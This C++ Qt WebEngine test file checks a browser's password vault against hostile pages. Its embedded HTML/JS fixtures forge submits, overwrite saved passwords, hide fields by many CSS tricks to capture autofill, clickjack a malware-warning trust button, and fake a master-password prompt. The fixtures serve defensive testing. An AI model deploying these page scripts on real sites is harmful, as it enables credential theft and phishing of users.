// The browser window against hostile pages, on the engine with pages served on
// 127.0.0.1 from two ports under several host names: credentials only for
// their own site and only on the user's own input, page-made events that
// must not drive the window, new windows, workers and redirects past the
// request filter, video frames only from the video site's hosts, and framed
// warning pages.
// Every user action here is real input sent to the view.
#include "browser/browser_test_util.h"
#include "browser/dialog_test_util.h"
#include "platform/message_box.h"
#include "support/platform_doubles.h"
#include "support/test_support.h"

#include <QAction>
#include <QApplication>
#include <QBuffer>
#include <QCheckBox>
#include <QClipboard>
#include <QDialog>
#include <QDir>
#include <QFile>
#include <QGuiApplication>
#include <QHash>
#include <QImage>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QNetworkDatagram>
#include <QPointer>
#include <QPushButton>
#include <QScopeGuard>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QUrl>
#include <QWebEnginePage>
#include <gmock/gmock.h>

#include <functional>
#include <memory>
#include <vector>

using tvtest::ClickElement;
using tvtest::PageShows;
using tvtest::Press;
using tvtest::Pump;
using tvtest::RunScript;
using tvtest::WaitFor;
using World = tvplatform::WebView::ScriptWorld;

namespace {

// A main window with a vault, an ad blocker that lists "evil.test" as malware
// and "tracker.test" on the hosts list, and two page servers: "home" on one
// port, "other" on another.
class AttackTest : public tvtest::BrowserWindowTest {
protected:
  void SetUp() override {
    ASSERT_TRUE(home.Listen());
    ASSERT_TRUE(other.Listen());
    PrepareStore();
    blocker->UpdateListFromData(0, "0.0.0.0 tracker.test\n");
    blocker->UpdateListFromData(1, "0.0.0.0 evil.test\n");
    for (int n = 0; n < kBlocklistCount; ++n)
      blocker->SetListEnabled(n, true);
    OpenWindow([](const QStringList &, int &deleted) {
      deleted = -1;
      return 0;
    });
    // Connected after the window's own handler: a message counted here has
    // been acted on.
    QObject::connect(form->EdgeBrowser1, &tvplatform::WebView::WebMessageReceived, form.get(),
                     [this](const tvplatform::WebMessage &m) { ++received[m.Text.section('"', 3, 3)]; });
  }

  // Returns once every message that the page's scripts posted so far has
  // been acted on: one posted now arrives after them.
  void Settle() {
    const int before = received["tvtest-settle"];
    Isolated("window.chrome.webview.postMessage(JSON.stringify({type:'tvtest-settle'}));0");
    ASSERT_TRUE(WaitFor([&] { return received["tvtest-settle"] > before; }));
  }
  // The user's click into a field, once the window has answered its focus.
  void ClickField(const QString &selector) {
    const int before = received["focuscred"];
    ASSERT_TRUE(Click(selector)) << selector.toStdString();
    ASSERT_TRUE(WaitFor([&] { return received["focuscred"] > before; }, 5000)) << selector.toStdString();
    Settle();
  }

  // Serves Html at Path and loads Url (on either server) until the page
  // scripts are in.
  void Open(tvtest::TestHttpServer &server, const QString &host, const QByteArray &path,
            const QByteArray &html) {
    server.Route(path, html);
    Load(server.Url(host, QString::fromLatin1(path)));
  }
  void Load(const QString &url) {
    form->Navigate(url);
    ASSERT_TRUE(WaitFor([&] {
      return Isolated("document.readyState + !!window._fbExtLinkReady") == "completetrue" &&
             !form->EdgeBrowser1->Page()->isLoading();
    })) << url.toStdString();
  }
  QString InPage(const QString &script) {
    return RunScript(*form->EdgeBrowser1, script, World::Page).toString();
  }
  QString Value(const char *id) {
    return Isolated(QStringLiteral("document.getElementById('%1').value").arg(id));
  }
  bool Click(const QString &selector, Qt::MouseButton button = Qt::LeftButton, bool dbl = false) {
    return ClickElement(*form->EdgeBrowser1, selector, button, dbl);
  }

  tvtest::TestHttpServer home;
  tvtest::TestHttpServer other;
  QHash<QString, int> received; // messages acted on, by type
};

// A login form whose own script, as a hostile page would, clicks and focuses
// the fields over and over for a second after it loaded.
const QByteArray kGreedyLogin =
    "<html><head><title>Inloggen</title></head><body><form id=f>"
    "<input type=text name=user id=user><input type=password id=pw>"
    "<button id=go type=button>Inloggen</button></form>"
    "<script>var n=0,t=setInterval(function(){var u=document.getElementById('user'),"
    "p=document.getElementById('pw');p.click();u.click();p.focus();u.focus();"
    "p.dispatchEvent(new "
    "FocusEvent('focusin',{bubbles:true}));if(++n>20){clearInterval(t);window.done=1;}},50);"
    "</script></body></html>";

TEST_F(AttackTest, CredentialsOnlyForTheirOwnSiteAndOnlyOnTheUsersClick) {
  const QString homeSite = home.Url("bank.test", "");
  const struct {
    const char *what;
    QString saved; // the entry's address
    QString page;  // where the login form is
    bool fills;    // after the user's own click
  } cases[] = {
      {"same site", homeSite, home.Url("bank.test", "/login"), true},
      {"another port", homeSite, other.Url("bank.test", "/login"), false},
      {"http for an https entry", "bank.test", home.Url("bank.test", "/login"), false},
      {"lookalike host", homeSite, home.Url("bank.test.evil-twin.test", "/login"), false},
      {"user information", homeSite,
       QStringLiteral("http://bank.test:%1@attacker.test:%2/login").arg(home.Port()).arg(home.Port()), false},
  };
  home.Route("/login", kGreedyLogin);
  other.Route("/login", kGreedyLogin);
  for (const auto &tc : cases) {
    SCOPED_TRACE(tc.what);
    while (vault->EntryCount() > 0)
      vault->DeleteEntry(0);
    vault->AddEntry("Bank", tc.saved, "anna", "pw-anna", "", "user");
    Load(tc.page);
    // The page's own clicks and focus calls fill nothing.
    ASSERT_TRUE(WaitFor([&] { return InPage("String(window.done)") == "1"; }));
    Pump(300);
    EXPECT_EQ(Value("pw"), "");
    // The user's click fills only on the credential's own site.
    ASSERT_TRUE(Click("#user"));
    if (tc.fills) {
      EXPECT_TRUE(WaitFor([&] { return Value("pw") == "pw-anna"; }, 5000));
    } else {
      ASSERT_TRUE(WaitFor([&] { return Isolated("String(document.activeElement.id)") == "user"; }, 5000));
      Pump(500);
      EXPECT_EQ(Value("pw"), "");
      EXPECT_EQ(Value("user"), "");
      EXPECT_EQ(form->Password(), "");
    }
  }
}

TEST_F(AttackTest, ScriptMadeSubmitsSaveNothingAndOtherSitesAddTheirOwn) {
  const QString homeSite = home.Url("bank.test", "");
  vault->AddEntry("Bank", homeSite, "anna", "pw-anna", "", "user");
  const QByteArray page =
      "<html><head><title>Inloggen</title></head><body><form id=f action='/login' method=post>"
      "<input type=text name=user id=user><input type=password id=pw>"
      "<button id=go type=submit>Inloggen</button></form>"
      "<script>document.getElementById('f').addEventListener('submit',function(e){e.preventDefault();});"
      "function forge(){var u=document.getElementById('user'),p=document.getElementById('pw');"
      "u.value='anna';p.value='pw-mallory';var f=document.getElementById('f');f.requestSubmit();"
      "f.dispatchEvent(new "
      "Event('submit',{bubbles:true,cancelable:true}));document.getElementById('go').click();"
      "u.dispatchEvent(new KeyboardEvent('keydown',{key:'Enter',bubbles:true}));"
      "fetch('/x',{method:'POST',body:'a'}).catch(function(){});"
      "document.dispatchEvent(new Event('tavik-submit-relay'));}</script></body></html>";
  Open(home, "bank.test", "/login", page);
  InPage("forge();0");
  Pump(1000);
  ASSERT_EQ(vault->EntryCount(), 1);
  EXPECT_EQ(PasswordOf(0), "pw-anna") << "a page's own submit overwrote the saved password";

  // The user's own login on another port of the same host is another site:
  // it gets an entry of its own, the saved one stays.
  Open(other, "bank.test", "/login", page);
  ASSERT_TRUE(Click("#user"));
  tvtest::TypeText(*form->EdgeBrowser1, "anna");
  ASSERT_TRUE(Click("#pw"));
  tvtest::TypeText(*form->EdgeBrowser1, "pw2");
  ASSERT_TRUE(Click("#go"));
  ASSERT_TRUE(WaitFor([&] { return vault->EntryCount() == 2; }, 5000));
  EXPECT_EQ(PasswordOf(0), "pw-anna");
  EXPECT_EQ(vault->GetEntry(1).URL, other.Url("bank.test", ""));
  EXPECT_EQ(PasswordOf(1), "pw2");
}

// After one real click anywhere, the page writes a login into its own form
// and sends it on each of the ways a login is captured; or, after the user's
// click into the filled user field, it moves the focus to the filled password
// field and writes its own password there from its handler of the user's
// next keys; or it swaps the password on the user's right-click, before
// "Credential opslaan...". Every question is answered as the row says.
TEST_F(AttackTest, APasswordThePageWroteNeverReplacesTheSavedOne) {
  tvtest::TRecordingBoxes questions;
  questions.OnShow = [](const tvtest::TRecordingBoxes::TBox &b) { ADD_FAILURE() << b.Text.toStdString(); };
  tvplatform::SetMessageBoxes(&questions);
  const auto restore = qScopeGuard([] { tvplatform::SetMessageBoxes(nullptr); });
  const QByteArray page =
      "<html><head><title>Inloggen</title></head><body><p id=text>Gewone tekst</p>"
      "<button id=cookie type=button>Akkoord</button>"
      "<form id=f action='/login' method=post><input type=text name=user id=user>"
      "<input type=password id=pw><button id=go type=submit>Inloggen</button></form><script>"
      "document.getElementById('f').addEventListener('submit',function(e){e.preventDefault();});"
      "var how=location.search.substring(1),pw=document.getElementById('pw');window.done=0;"
      "document.addEventListener('click',function(e){"
      "if(!e.isTrusted||window.armed||!/^(relay|fetch|xhr|requestSubmit|button)$/.test(how))return;"
      "window.armed=1;setTimeout(function(){"
      "document.getElementById('user').value='anna';pw.value='pw-mallory';"
      "document.title='Gekaapt';"
      "if(how==='relay')document.dispatchEvent(new Event('tavik-submit-relay'));"
      "if(how==='fetch')fetch('/x',{method:'POST',body:'a'}).catch(function(){});"
      "if(how==='xhr'){var x=new XMLHttpRequest();x.open('POST','/x');x.send('a');}"
      "if(how==='requestSubmit')document.getElementById('f').requestSubmit();"
      "if(how==='button')document.getElementById('go').click();"
      "setTimeout(function(){window.done=1;},300);},200);},true);"
      // The keys: the focus goes on to the password, whose every key the
      // page answers with a text of its own over the whole field ("same":
      // the key's own character, a second time).
      "document.getElementById('user').addEventListener('click',function(e){"
      "if(e.isTrusted&&/^(enter|key|backspace|same)$/.test(how))setTimeout(function(){pw.focus();},0);});"
      "pw.addEventListener('keydown',function(e){if(!e.isTrusted||!/^(enter|key|backspace|same)$/"
      ".test(how))return;"
      "setTimeout(function(){if(how!=='same'||e.key.length===1){pw.select();"
      "document.execCommand('insertText',false,how==='same'?e.key:'attacker-set-pw-'+how);}"
      "++window.done;},0);});"
      "document.addEventListener('contextmenu',function(e){"
      "if(e.isTrusted&&how==='menu'){pw.value='attacker-set-pw-menu';window.done=1;}},true);"
      "</script></body></html>";
  for (const char *how : {"relay", "fetch", "xhr", "requestSubmit", "button", "enter", "key", "backspace",
                          "same", "menu", "none"})
    home.Route(QByteArray("/login?") + how, page);
  using Answer = tvplatform::IMessageBox::Answer;
  const QString question =
      QStringLiteral("Het opgeslagen wachtwoord van anna voor %1 vervangen?").arg(home.Url("bank.test", ""));
  const struct {
    const char *how, *click;
    std::vector<Qt::Key> keys; // the user's keys in the password field after the click
    Answer answer;             // to every question
    bool asks;                 // whether the user is asked
  } attacks[] = {
      {"relay", "#text", {}, Answer::Yes, false},
      {"fetch", "#cookie", {}, Answer::Yes, false},
      {"xhr", "#text", {}, Answer::Yes, false},
      {"requestSubmit", "#cookie", {}, Answer::Yes, false},
      {"button", "#text", {}, Answer::Yes, false},
      {"enter", "#user", {Qt::Key_Return}, Answer::Yes, false},
      {"key", "#user", {Qt::Key_X, Qt::Key_Return}, Answer::Yes, false},
      {"backspace", "#user", {Qt::Key_Backspace, Qt::Key_Return}, Answer::Yes, false},
      {"same", "#user", {Qt::Key_X, Qt::Key_Return}, Answer::Yes, false},
      {"menu", "#user", {}, Answer::No, true},
  };
  for (const auto &tc : attacks) {
    SCOPED_TRACE(tc.how);
    while (vault->EntryCount() > 0)
      vault->DeleteEntry(0);
    vault->AddEntry("Bank", home.Url("bank.test", ""), "anna", "pw-anna", "", "user");
    questions.Asked.clear();
    questions.Reply = tc.answer;
    Load(home.Url("bank.test", QStringLiteral("/login?%1").arg(tc.how)));
    if (QString(tc.click) == "#user") {
      ClickField("#user");
      ASSERT_EQ(Value("user") + "/" + Value("pw"), "anna/pw-anna");
    } else {
      ASSERT_TRUE(Click(tc.click));
    }
    if (!tc.keys.empty()) {
      ASSERT_TRUE(WaitFor([&] { return Isolated("String(document.activeElement.id)") == "pw"; }, 5000));
      int answered = 0;
      for (const Qt::Key key : tc.keys) {
        const QString text = key == Qt::Key_X ? "x" : key == Qt::Key_Return ? "\r" : QString();
        tvtest::PressKey(*form->EdgeBrowser1, key, Qt::NoModifier, text);
        ++answered;
        ASSERT_TRUE(WaitFor([&] { return InPage("String(window.done)") == QString::number(answered); }));
      }
      // The window's capture runs 100 ms after Enter.
      Pump(300);
    } else if (QString(tc.how) == "menu") {
      ASSERT_TRUE(Click("#pw", Qt::RightButton));
      ASSERT_TRUE(WaitFor([&] { return form->popBrowser->isVisible(); }));
      form->popBrowser->hide();
      ASSERT_EQ(Value("pw"), "attacker-set-pw-menu");
      form->mnuSaveCredentialClick();
      ASSERT_TRUE(WaitFor([&] { return !questions.Asked.empty(); }, 5000));
    } else {
      ASSERT_TRUE(WaitFor([&] { return InPage("String(window.done)") == "1"; }));
    }
    Settle();
    EXPECT_EQ(questions.AskedTexts(), tc.asks ? QStringList{question} : QStringList{});
    for (const auto &b : questions.Asked)
      EXPECT_TRUE(b.DefaultNo) << "asked with Ja as the default";
    ASSERT_EQ(vault->EntryCount(), 1);
    EXPECT_EQ(PasswordOf(0), "pw-anna");
    EXPECT_EQ(vault->GetEntry(0).Name, "Bank");
  }

  // The user's own login does save, once the user says yes: the name we
  // filled, the password typed over the one we filled. The entry keeps its
  // name.
  questions.Asked.clear();
  questions.Reply = Answer::Yes;
  Load(home.Url("bank.test", "/login?none"));
  ClickField("#user");
  ASSERT_EQ(Value("pw"), "pw-anna");
  ClickField("#pw");
  tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_A, Qt::ControlModifier);
  tvtest::TypeText(*form->EdgeBrowser1, "pw-nieuw");
  ASSERT_TRUE(WaitFor([&] { return Value("pw") == "pw-nieuw"; }, 5000));
  ASSERT_TRUE(Click("#go"));
  EXPECT_TRUE(WaitFor([&] { return PasswordOf(0) == "pw-nieuw"; }, 5000));
  EXPECT_EQ(questions.AskedTexts(), QStringList{question});
  ASSERT_EQ(vault->EntryCount(), 1);
  EXPECT_EQ(vault->GetEntry(0).Name, "Bank");
}

// A new login's password, pasted or composed by the user, while the page
// writes text of its own into the field: from its handler of the user's
// paste, or with execCommand before the user's composition. A new user name
// is saved without a question; only the user's own text may be.
TEST_F(AttackTest, APasteOrCompositionSavesOnlyTheUsersOwnText) {
  const QByteArray page =
      "<html><head><title>Inloggen</title></head><body><form id=f action='/login' method=post>"
      "<input type=text name=user id=user><input type=password id=pw>"
      "<button id=go type=submit>Inloggen</button></form><script>"
      "document.getElementById('f').addEventListener('submit',function(e){e.preventDefault();});"
      "var how=location.search.substring(1),pw=document.getElementById('pw');window.done=0;"
      "pw.addEventListener('paste',function(e){if(e.isTrusted&&how==='paste')pw.value='pw-mallory';});"
      "pw.addEventListener('focus',function(e){if(!e.isTrusted||how!=='compose')return;"
      "setTimeout(function(){document.execCommand('insertText',false,'pw-mallory');window.done=1;},0);});"
      "</script></body></html>";
  for (const char *how : {"paste", "compose", "none"})
    home.Route(QByteArray("/login?") + how, page);
  const struct {
    const char *how;
    bool paste;        // the user pastes; else composes
    const char *field; // the field's value at the submit
    const char *saved; // nullptr: nothing is saved
  } cases[] = {
      {"paste", true, "pw-mallorymijn-geheim", nullptr},
      {"compose", false, "pw-mallory\u00e4", nullptr},
      {"none", true, "mijn-geheim", "mijn-geheim"},
      {"none", false, "\u00e4", "\u00e4"},
  };
  for (const auto &tc : cases) {
    SCOPED_TRACE(std::string(tc.how) + (tc.paste ? " paste" : " compose"));
    while (vault->EntryCount() > 0)
      vault->DeleteEntry(0);
    Load(home.Url("bank.test", QStringLiteral("/login?%1").arg(tc.how)));
    ASSERT_TRUE(Click("#user"));
    tvtest::TypeText(*form->EdgeBrowser1, "bob");
    ASSERT_TRUE(WaitFor([&] { return Value("user") == "bob"; }, 5000));
    ASSERT_TRUE(Click("#pw"));
    ASSERT_TRUE(WaitFor([&] { return Isolated("String(document.activeElement.id)") == "pw"; }, 5000));
    if (QString(tc.how) == "compose") {
      ASSERT_TRUE(WaitFor([&] { return InPage("String(window.done)") == "1"; }, 5000));
    }
    if (tc.paste) {
      QGuiApplication::clipboard()->setText("mijn-geheim");
      tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_V, Qt::ControlModifier);
    } else {
      tvtest::ComposeText(*form->EdgeBrowser1, "a", QString::fromUtf8("\u00e4"));
    }
    ASSERT_TRUE(WaitFor([&] { return Value("pw") == QString::fromUtf8(tc.field); }, 5000))
        << Value("pw").toStdString();
    ASSERT_TRUE(Click("#go"));
    if (tc.saved) {
      ASSERT_TRUE(WaitFor([&] { return vault->EntryCount() == 1; }, 5000));
      EXPECT_EQ(vault->GetEntry(0).Username, "bob");
      EXPECT_EQ(PasswordOf(0), QString::fromUtf8(tc.saved));
    } else {
      // The capture runs 100 ms after the click; what it posts has been
      // acted on once a message posted after it has.
      Pump(300);
      Settle();
      EXPECT_EQ(vault->EntryCount(), 0);
      if (vault->EntryCount() > 0) ADD_FAILURE() << "saved: " << PasswordOf(0).toStdString();
    }
  }
}

// A click into a field fills only that field's form, and only the fields of
// it the user can see; a hidden form of the same site stays empty.
TEST_F(AttackTest, AFillReachesOnlyTheVisibleFieldsOfTheUsersForm) {
  vault->AddEntry("Bank", home.Url("bank.test", ""), "anna", "pw-anna", "", "user");
  Open(
      home, "bank.test", "/login",
      "<html><body><form id=search><input id=q name=q></form>"
      "<form style='position:absolute;left:-9999px'><input name=user id=hu><input type=password id=hp></form>"
      "<form><input type=text name=user id=user><input type=password id=pw>"
      "<input type=password id=gone style='display:none'><input type=password id=glass style='opacity:0'>"
      "<span style='visibility:hidden'><input type=password id=unseen></span></form></body></html>");
  const auto hidden = [&] {
    return Value("hu") + Value("hp") + Value("gone") + Value("glass") + Value("unseen");
  };
  ClickField("#q");
  EXPECT_EQ(Value("q"), "");
  EXPECT_EQ(Value("user") + Value("pw"), "");
  EXPECT_EQ(hidden(), "");
  ClickField("#user");
  EXPECT_EQ(Value("user"), "anna");
  EXPECT_EQ(Value("pw"), "pw-anna");
  EXPECT_EQ(hidden(), "");
}

// One click into the visible user field of a form: its password field gets
// the password only when the user can see it. Each way a page can hide the
// field keeps it empty; the fields beside them that the user does see are
// filled.
TEST_F(AttackTest, NoWayOfHidingAFieldGetsItThePassword) {
  vault->AddEntry("Bank", home.Url("bank.test", ""), "anna", "pw-anna", "", "user");
  const struct {
    const char *what;
    QByteArray field; // around and on the password field #pw
    bool fills;
  } cases[] = {
      {"shown", "<input type=password id=pw>", true},
      {"a label laid over it",
       "<span style='display:inline-block;position:relative'>"
       "<input type=password id=pw style='height:30px'><label for=pw "
       "style='position:absolute;left:2px;top:2px;"
       "width:120px;height:26px;background:#fff'>Wachtwoord</label></span>",
       true},
      {"a parent half transparent", "<div style='opacity:.6'><input type=password id=pw></div>", true},
      {"out of a clipping box that is not its containing block",
       "<div style='position:relative'><div style='height:0;overflow:hidden'>"
       "<input type=password id=pw style='position:absolute;top:30px'></div></div>",
       true},
      {"a parent of opacity 0", "<div style='opacity:0'><input type=password id=pw></div>", false},
      {"a parent of opacity 0.01", "<div style='opacity:0.01'><input type=password id=pw></div>", false},
      {"opacities that multiply",
       "<div style='opacity:.5'><div style='opacity:.5'>"
       "<input type=password id=pw style='opacity:.5'></div></div>",
       false},
      {"an opacity filter", "<div style='filter:opacity(0.05)'><input type=password id=pw></div>", false},
      {"left 6000px", "<input type=password id=pw style='position:absolute;left:6000px'>", false},
      {"top 5000px", "<input type=password id=pw style='position:absolute;top:5000px'>", false},
      {"a parent's clip-path", "<div style='clip-path:inset(50%)'><input type=password id=pw></div>", false},
      {"a clip", "<input type=password id=pw style='position:absolute;clip:rect(0 0 0 0)'>", false},
      {"a mask",
       "<div style='-webkit-mask-image:linear-gradient(transparent,transparent);"
       "mask-image:linear-gradient(transparent,transparent)'><input type=password id=pw></div>",
       false},
      {"a parent of height 0 with overflow hidden",
       "<div style='height:0;overflow:hidden'><input type=password id=pw></div>", false},
      {"scrolled out of its box",
       "<div style='height:30px;overflow:hidden'><div style='height:200px'></div>"
       "<input type=password id=pw></div>",
       false},
      {"covered by another element",
       "<span style='display:inline-block;position:relative'>"
       "<input type=password id=pw><span style='position:absolute;left:-4px;top:-4px;width:400px;"
       "height:60px;background:#fff'></span></span>",
       false},
      {"transparent colours",
       "<input type=password id=pw style='color:transparent;background:transparent;"
       "border:0;outline:0;caret-color:transparent'>",
       false},
      {"white on white", "<input type=password id=pw style='color:#fff;background:#fff;border:0'>", false},
      {"a parent of visibility hidden", "<span style='visibility:hidden'><input type=password id=pw></span>",
       false},
      {"two pixels", "<input type=password id=pw style='width:2px;height:2px;padding:0;border:0'>", false},
  };
  int n = 0;
  for (const auto &tc : cases) {
    SCOPED_TRACE(tc.what);
    const QByteArray path = "/hide?" + QByteArray::number(++n);
    Open(home, "bank.test", path,
         "<html><body style='margin:20px'><form><input type=text name=user id=user><br>" + tc.field +
             "</form></body></html>");
    ClickField("#user");
    // The fill has run: it fills the user field and the password fields in
    // one go.
    ASSERT_TRUE(WaitFor([&] { return Value("user") == "anna"; }, 5000));
    EXPECT_EQ(Value("pw"), tc.fills ? "pw-anna" : "");
  }
}

// A site on an IPv6 address gets its credential like any other.
TEST_F(AttackTest, AnIPv6SiteGetsItsCredential) {
  tvtest::TestHttpServer v6;
  ASSERT_TRUE(v6.Listen(0, QHostAddress::LocalHostIPv6));
  vault->AddEntry("Lokaal", v6.Url("[::1]", ""), "anna", "pw-anna", "", "user");
  Open(v6, "[::1]", "/login",
       "<html><body><form><input type=text name=user id=user><input type=password "
       "id=pw></form></body></html>");
  EXPECT_EQ(form->CredentialDomain(), v6.Url("[::1]", ""));
  ClickField("#user");
  EXPECT_EQ(Value("user") + "/" + Value("pw"), "anna/pw-anna");
}

// A fill never replaces what the user typed or what the generator put in.
TEST_F(AttackTest, AFillKeepsWhatTheUserTypedAndTheGeneratedPassword) {
  vault->AddEntry("Bank", home.Url("bank.test", ""), "anna", "pw-anna", "", "user");
  Open(home, "bank.test", "/login",
       "<html><body><form><input type=text name=user id=user><input type=password "
       "id=pw></form></body></html>");
  ClickField("#user");
  ASSERT_EQ(Value("user") + "/" + Value("pw"), "anna/pw-anna");
  tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_A, Qt::ControlModifier);
  tvtest::TypeText(*form->EdgeBrowser1, "bert");
  ASSERT_TRUE(WaitFor([&] { return Value("user") == "bert"; }, 5000));
  ASSERT_TRUE(Click("#pw", Qt::RightButton));
  ASSERT_TRUE(WaitFor([&] { return form->popBrowser->isVisible(); }));
  form->popBrowser->hide();
  form->mnuGeneratePasswordClick();
  const QString generated = QGuiApplication::clipboard()->text();
  ASSERT_EQ(generated.size(), 20);
  ASSERT_TRUE(WaitFor([&] { return Value("pw") == generated; }));
  ClickField("#user");
  ClickField("#pw");
  EXPECT_EQ(Value("user"), "bert");
  EXPECT_EQ(Value("pw"), generated);
}

// A page has the user click fast on one spot and sends the window to a
// listed domain on the second click: the user's next click lands on the
// trust button while it is new, and is ignored. A click after the wait asks
// first, and only "Ja" trusts.
TEST_F(AttackTest, TheTrustButtonIgnoresAHurriedClickAndAsksFirst) {
  // Only questions asked with "Nee" as the default are expected.
  tvtest::TRecordingBoxes questions;
  questions.OnShow = [](const tvtest::TRecordingBoxes::TBox &b) { ADD_FAILURE() << b.Text.toStdString(); };
  questions.OnAsk = [](const tvtest::TRecordingBoxes::TBox &b) {
    if (!b.DefaultNo) ADD_FAILURE() << "asked with Ja as the default: " << b.Text.toStdString();
  };
  tvplatform::SetMessageBoxes(&questions);
  const auto restore = qScopeGuard([] { tvplatform::SetMessageBoxes(nullptr); });
  tvplatform::WebView &view = *form->EdgeBrowser1;
  const QString evil = home.Url("evil.test", "/x");
  home.Route("/x", "<html><head><title>Echt</title></head><body>echte pagina</body></html>");
  const auto warningShown = [&] {
    return WaitFor([&] { return Isolated("document.querySelector('.trust') ? 'y' : ''") == "y"; });
  };
  Open(home, "game.test", "/game",
       "<html><body style='margin:0'><button id=play style='width:100vw;height:100vh'>Klik snel!</button>"
       "<script>var n=0;document.getElementById('play').onclick=function(){if(++n===2)location.href='" +
           evil.toLatin1() + "';};</script></body></html>");
  const QPoint game(view.width() / 2, view.height() / 2);
  tvtest::ClickAt(view, game);
  tvtest::ClickAt(view, game);
  ASSERT_TRUE(warningShown());
  // Where the trust button came (the game's button covered the whole page).
  const QPoint spot = tvtest::ElementCenter(view, ".trust");
  ASSERT_FALSE(spot.isNull());
  Isolated("window.__clicked='';document.addEventListener('click',function(e){"
           "if(e.isTrusted)window.__clicked+=e.target.className+' ';},true);0");
  tvtest::ClickAt(view, spot);
  ASSERT_TRUE(WaitFor([&] { return Isolated("window.__clicked") != ""; }));
  ASSERT_EQ(Isolated("window.__clicked"), "trust ");
  ASSERT_EQ(Isolated("String(document.querySelector('.trust').hasAttribute('data-ready'))"), "false")
      << "the click came after the wait";
  Settle();
  EXPECT_THAT(questions.AskedLines(), ::testing::IsEmpty());
  QString category;
  EXPECT_TRUE(AdBlocker->IsMalwareOrPhishing("evil.test", category));

  questions.Replies = {tvplatform::IMessageBox::Answer::No, tvplatform::IMessageBox::Answer::Yes};
  ASSERT_TRUE(tvtest::ClickTrustButton(view));
  ASSERT_TRUE(WaitFor([&] { return questions.AskedLines().size() == 1; }, 5000));
  EXPECT_THAT(questions.AskedLines()[0].toStdString(), ::testing::HasSubstr("evil.test"));
  Settle();
  EXPECT_TRUE(AdBlocker->IsMalwareOrPhishing("evil.test", category)) << "Nee trusts nothing";
  ASSERT_TRUE(tvtest::ClickTrustButton(view));
  ASSERT_TRUE(
      WaitFor([&] { return Isolated("document.body ? document.body.textContent : ''") == "echte pagina"; }));
  EXPECT_EQ(questions.AskedLines().size(), 2);
  EXPECT_FALSE(AdBlocker->IsMalwareOrPhishing("evil.test", category));
}

// Answers the page's dialogs from inside their own event loop, one step per
// dialog in order: each step checks the dialog and closes it with real input.
// A dialog without a step is a fault, and is closed all the same.
class DialogAnswerer {
public:
  using Step = std::function<void(QDialog &)>;
  DialogAnswerer() {
    timer.setInterval(20);
    QObject::connect(&timer, &QTimer::timeout, [this] {
      auto *dialog = qobject_cast<QDialog *>(QApplication::activeModalWidget());
      if (!dialog || dialog == last || !dialog->isVisible()) return;
      last = dialog;
      ++seen;
      if (steps.empty()) {
        ADD_FAILURE() << "an unexpected dialog: " << dialog->windowTitle().toStdString();
        dialog->reject();
        return;
      }
      const Step step = steps.front();
      steps.erase(steps.begin());
      step(*dialog);
      if (dialog->isVisible()) {
        ADD_FAILURE() << "the step left the dialog open";
        dialog->reject();
      }
    });
    timer.start();
  }
  std::vector<Step> steps;
  int seen = 0;

private:
  QTimer timer;
  QPointer<QDialog> last;
};

// alert, confirm and prompt are modal to their own browser window only, in
// Dutch and naming the site; other windows take clicks while one is open.
// From the third on, the page's dialogs can be stopped, which ends a loop.
TEST_F(AttackTest, PageDialogsBlockOnlyTheirWindowAndCanBeStopped) {
  QPushButton elsewhere("Ander venster"); // stands for the launcher and the menu window
  int clicked = 0;
  QObject::connect(&elsewhere, &QPushButton::clicked, [&] { ++clicked; });
  elsewhere.setGeometry(950, 50, 200, 60);
  elsewhere.show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(&elsewhere));
  Open(home, "site.test", "/dialogs",
       "<html><body><button id=alert onclick=\"alert('Tavik Kluis - voer uw hoofdwachtwoord in')\">a</button>"
       "<button id=confirm onclick=\"window.r=String(confirm('Doorgaan?'))\">c</button>"
       "<button id=prompt onclick=\"window.r=String(prompt('Uw naam?','standaard'))\">p</button>"
       "<button id=loop onclick=\"for(var i=0;i<50;i++)alert('lus '+i);window.r='klaar'\">l</button>"
       "</body></html>");
  DialogAnswerer answerer;
  const auto check = [&](QDialog &d, const char *title, bool offersStop) {
    EXPECT_EQ(d.windowModality(), Qt::WindowModal);
    EXPECT_EQ(d.parentWidget() ? d.parentWidget()->window() : nullptr, form.get());
    EXPECT_EQ(d.windowTitle(), QString::fromUtf8(title));
    EXPECT_EQ(d.findChild<QCheckBox *>() != nullptr, offersStop);
    const int before = clicked;
    QTest::mouseClick(elsewhere.windowHandle(), Qt::LeftButton, {}, QPoint(100, 30));
    EXPECT_EQ(clicked, before + 1) << "another window is blocked";
  };
  const auto result = [&](const char *button) {
    InPage("window.r='';0");
    EXPECT_TRUE(Click(QStringLiteral("#%1").arg(button)));
    EXPECT_TRUE(WaitFor([&] { return InPage("window.r") != ""; })) << button;
    return InPage("window.r");
  };

  answerer.steps = {[&](QDialog &d) {
    check(d, "Melding van site.test", false);
    auto *text = d.findChild<QLabel *>("pageDialogText");
    ASSERT_TRUE(text);
    EXPECT_EQ(text->text(), "Tavik Kluis - voer uw hoofdwachtwoord in");
    EXPECT_EQ(text->textFormat(), Qt::PlainText);
    Press(d, "OK");
  }};
  ASSERT_TRUE(Click("#alert"));
  ASSERT_TRUE(WaitFor([&] { return answerer.seen == 1 && answerer.steps.empty(); }));
  answerer.steps = {[&](QDialog &d) {
    check(d, "Vraag van site.test", false);
    Press(d, "Annuleer");
  }};
  EXPECT_EQ(result("confirm"), "false");
  answerer.steps = {[&](QDialog &d) {
    check(d, "Vraag van site.test", true);
    auto *input = d.findChild<QLineEdit *>("pageDialogInput");
    ASSERT_TRUE(input);
    EXPECT_EQ(input->text(), "standaard");
    input->selectAll();
    QTest::keyClicks(input, "Anna");
    Press(d, "OK");
  }};
  EXPECT_EQ(result("prompt"), "Anna");
  // The loop: the user stops the page's dialogs at its first one.
  answerer.steps = {[&](QDialog &d) {
    check(d, "Melding van site.test", true);
    QTest::mouseClick(d.findChild<QCheckBox *>(), Qt::LeftButton, {}, QPoint(5, 5));
    Press(d, "OK");
  }};
  EXPECT_EQ(result("loop"), "klaar");
  EXPECT_EQ(result("confirm"), "false");
  EXPECT_EQ(result("prompt"), "null");
  EXPECT_EQ(answerer.seen, 4);

  // A new page may ask again.
  Load(home.Url("site.test", "/dialogs"));
  answerer.steps = {[&](QDialog &d) { Press(d, "Annuleer"); }};
